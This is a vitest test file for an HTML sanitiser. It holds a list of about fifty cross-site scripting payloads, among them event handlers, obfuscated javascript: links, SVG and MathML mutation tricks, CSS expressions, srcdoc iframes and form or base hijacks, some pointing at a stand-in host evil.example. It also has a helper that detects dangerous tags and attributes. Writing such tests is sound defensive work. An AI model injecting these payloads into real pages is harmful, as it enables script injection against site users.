import { describe, expect, it } from "vitest";
import { isUnsafeStyle, sanitizeHtml, withoutControls } from "./html_sanitizer";

/** Everything in a sanitised body that could run script, judged on the DOM a browser builds from it. */
function dangers(safeHtml: string): string[] {
  const doc = document.implementation.createHTMLDocument("");
  doc.body.innerHTML = safeHtml;
  const found: string[] = [];
  for (const el of doc.body.querySelectorAll("*")) {
    const tag = el.localName;
    if (
      [
        "script",
        "iframe",
        "frame",
        "object",
        "embed",
        "style",
        "form",
        "base",
        "meta",
        "link",
        "map",
        "area",
        "input",
        "button",
      ].includes(tag)
    )
      found.push(`<${tag}>`);
    if (el.namespaceURI !== "http://www.w3.org/1999/xhtml") found.push(`foreign <${tag}>`);
    for (const attr of el.attributes) {
      const value = withoutControls(attr.value.replace(/\s/g, "")).toLowerCase();
      if (attr.name.startsWith("on")) found.push(`${tag}[${attr.name}]`);
      if (/(?:java|vb)script:|data:text\/html/.test(value)) found.push(`${tag}[${attr.name}]=${attr.value}`);
      if (["srcdoc", "usemap", "formaction", "action", "formtarget", "target", "ping"].includes(attr.name))
        found.push(`${tag}[${attr.name}]`);
      if (attr.name === "style" && isUnsafeStyle(attr.value)) found.push(`${tag}[style]=${attr.value}`);
    }
  }
  return found;
}

const PAYLOADS: Array<[string, string]> = [
  ["script element", `<p>前</p><script>alert(1)</script><p>后</p>`],
  ["script with src", `<script src="https://evil.example/x.js"></script>`],
  ["unclosed script", `<p>A<script>alert(1)`],
  ["img onerror", `<img src=x onerror="alert(1)">`],
  ["source onerror", `<video><source onerror="alert(1)"></video>`],
  ["upper-case handler", `<DIV ONMOUSEOVER="alert(1)">悬停</DIV>`],
  ["details ontoggle", `<details open ontoggle=alert(1)>`],
  ["javascript: link", `<a href="javascript:alert(1)">点我</a>`],
  ["obfuscated javascript: link", `<a href="  jAvA&#x09;sCrIpT&#58;alert(1)">点我</a>`],
  [
    "entity-encoded javascript: link",
    `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>`,
  ],
  ["vbscript: link", `<a href="vbscript:msgbox(1)">x</a>`],
  ["data:text/html link", `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>`],
  ["javascript: image", `<img src="javascript:alert(1)">`],
  ["svg onload", `<svg onload=alert(1)><circle r=5></circle></svg>`],
  ["svg script", `<svg><script>alert(1)</script></svg>`],
  [
    "svg animate href",
    `<svg><a><animate attributeName=href values=javascript:alert(1) /><text y=20>x</text></a></svg>`,
  ],
  [
    "svg use of a data document",
    `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='alert(1)' /></svg>#x"/></svg>`,
  ],
  ["math href", `<math><mi xlink:href="javascript:alert(1)">x</mi></math>`],
  ["math mglyph style confusion", `<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>`],
  ["noscript mutation", `<noscript><p title="</noscript><img src=x onerror=alert(1)>">`],
  ["svg style comment mutation", `<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">`],
  ["srcdoc iframe", `<iframe srcdoc="<script>alert(1)</script>"></iframe>`],
  ["javascript: iframe", `<iframe src="javascript:alert(1)"></iframe>`],
  ["object data", `<object data="javascript:alert(1)"></object>`],
  ["embed", `<embed src="https://evil.example/x.swf">`],
  ["form action", `<form action="javascript:alert(1)"><button>提交</button></form>`],
  ["button formaction", `<button formaction="javascript:alert(1)">x</button>`],
  ["meta refresh", `<meta http-equiv="refresh" content="0;url=javascript:alert(1)">`],
  ["base href", `<base href="javascript:alert(1)//">`],
  ["style element", `<style>body{background:url("javascript:alert(1)")}</style>`],
  ["style expression", `<div style="width: expression(alert(1))">x</div>`],
  ["style javascript: url", `<div style="background-image: url('javascript:alert(1)')">x</div>`],
  ["escaped style expression", `<div style="width: ex\\70 ression(alert(1))">x</div>`],
  ["style comment split", `<div style="width: expr/**/ession(alert(1))">x</div>`],
  ["style binding", `<div style="-moz-binding: url(https://evil.example/x.xml#x)">x</div>`],
  ["style import", `<div style="@import 'https://evil.example/x.css'">x</div>`],
  ["template smuggling", `<template><script>alert(1)</script></template>`],
  ["attribute breaking quote", `<img src="x" alt="\`\\"><img src=x onerror=alert(1)>">`],
  [
    "area with a foreign link",
    `<map name="m"><area shape="rect" coords="0,0,99,99" href="https://evil.example/"></map>`,
  ],
  ["area with a script link", `<map name="m"><area href="javascript:alert(1)" coords="0,0,9,9"></map>`],
  ["image bound to a map", `<img src="a.png" usemap="#m"><map name="m"><area href="//evil.example"></map>`],
  ["object bound to a map", `<object usemap="#m"></object>`],
  ["image input with formaction", `<input type="image" src="a.png" formaction="https://evil.example/">`],
  [
    "formaction outside a form",
    `<button form="f" formaction="https://evil.example/" formtarget="_top">x</button>`,
  ],
  [
    "srcdoc with a link to the top",
    `<iframe srcdoc="<a href='https://evil.example' target='_top'>x</a>"></iframe>`,
  ],
  ["frameset", `<frameset><frame src="https://evil.example/"></frameset>`],
  ["base of another host", `<base href="https://evil.example/"><a href="/login">登录</a>`],
  ["base target", `<base target="_top"><a href="https://www.example.com/">x</a>`],
  [
    "link to the top window",
    `<a href="https://evil.example/" target="_top" ping="https://evil.example/p">x</a>`,
  ],
];

describe("sanitizeHtml", () => {
  it.each(PAYLOADS)("%s leaves no script, handler or script URL", (_, payload) => {
    expect(dangers(sanitizeHtml(payload))).toEqual([]);
  });

  it("keeps an ordinary article body as it was written", () => {
    const body =
      '<h2>GD32F103 与 STM32F103 对比</h2><p style="text-align: center; color: #333">主频 <b>108MHz</b></p>' +
      '<p><img src="#ftp-@/up/2024/a.png" alt="引脚图" width="300"></p>' +
      '<p><a href="https://www.example.com/ds.pdf">数据手册</a></p><ul><li>LQFP48</li></ul>' +
      "<table><tbody><tr><td>Flash</td><td>64KB</td></tr></tbody></table>";
    expect(sanitizeHtml(body)).toBe(body);
  });

  it.each([
    ["background-image: url(https://oss.example.com/bg.png)", false],
    ["background: url('/up/bg.png') no-repeat", false],
    ["color: red; font-size: 14px", false],
    ["background: url(http://x/y.png); width: expression(1)", true],
    ["background: url(data:text/html,<b>x</b>)", true],
  ])("style %j is unsafe: %s", (css, unsafe) => {
    expect(isUnsafeStyle(css)).toBe(unsafe);
  });

  it("answers the empty text for an absent body", () => {
    expect(sanitizeHtml(null)).toBe("");
  });
});
